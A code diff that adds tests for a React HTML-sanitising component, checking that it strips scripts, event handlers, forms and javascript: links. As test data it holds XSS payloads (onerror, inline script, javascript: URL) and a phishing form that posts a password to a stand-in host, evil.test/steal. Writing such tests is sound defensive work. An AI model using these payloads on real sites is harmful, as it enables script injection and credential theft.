@@ -27,15 +27,55 @@ describe('launchUrl', () => {
 });
 
 describe('server HTML', () => {
-  it('keeps markup and drops scripts and handlers', () => {
+  it('keeps markup and drops scripts and handlers', async () => {
     render(
       <SafeHtml
         html={'<b>Bold</b><img src="x" onerror="window.hacked=1"><script>window.hacked=2</script>'}
       />,
     );
-    expect(screen.getByText('Bold').tagName).toBe('B');
+    expect((await screen.findByText('Bold')).tagName).toBe('B');
     expect(document.querySelector('script')).toBeNull();
     expect(document.querySelector('img')?.getAttribute('onerror')).toBeNull();
+  });
+
+  it('removes forms and their fields, so nothing typed is sent anywhere', async () => {
+    render(
+      <SafeHtml
+        html={
+          '<p>Intro</p><form action="https://evil.test/steal"><input name="password"><textarea></textarea>' +
+          '<select><option>a</option></select><button>Send</button></form>'
+        }
+      />,
+    );
+    await screen.findByText('Intro');
+    for (const tag of ['form', 'input', 'textarea', 'select', 'button'])
+      expect(document.querySelector(tag)).toBeNull();
+  });
+
+  it.each([
+    [
+      'a web link opens outside the app',
+      '<a href="https://example.com/learn">Learn</a>',
+      ['https://example.com/learn'],
+    ],
+    ['a javascript: link opens nothing', '<a href="javascript:window.hacked=1">Learn</a>', []],
+  ])('%s', async (_, html, opened) => {
+    const p = new FakePlatform();
+    installPlatform(p);
+    vi.spyOn(console, 'log').mockImplementation(() => {});
+    render(<SafeHtml html={html} />);
+    const link = await screen.findByText('Learn');
+    const click = new MouseEvent('click', { bubbles: true, cancelable: true });
+    link.dispatchEvent(click);
+    // The app's own window never follows the link.
+    expect(click.defaultPrevented).toBe(true);
+    await vi.waitFor(() => expect(p.opened).toEqual(opened));
+    expect((window as { hacked?: number }).hacked).toBeUndefined();
+  });
+
+  it('gives links that keep a target rel="noopener noreferrer"', async () => {
+    render(<SafeHtml html={'<a href="https://example.com" target="_blank">Out</a>'} />);
+    expect(await screen.findByText('Out')).toHaveAttribute('rel', 'noopener noreferrer');
   });
 
   it('puts HTML pages in a frame without same-origin rights', () => {
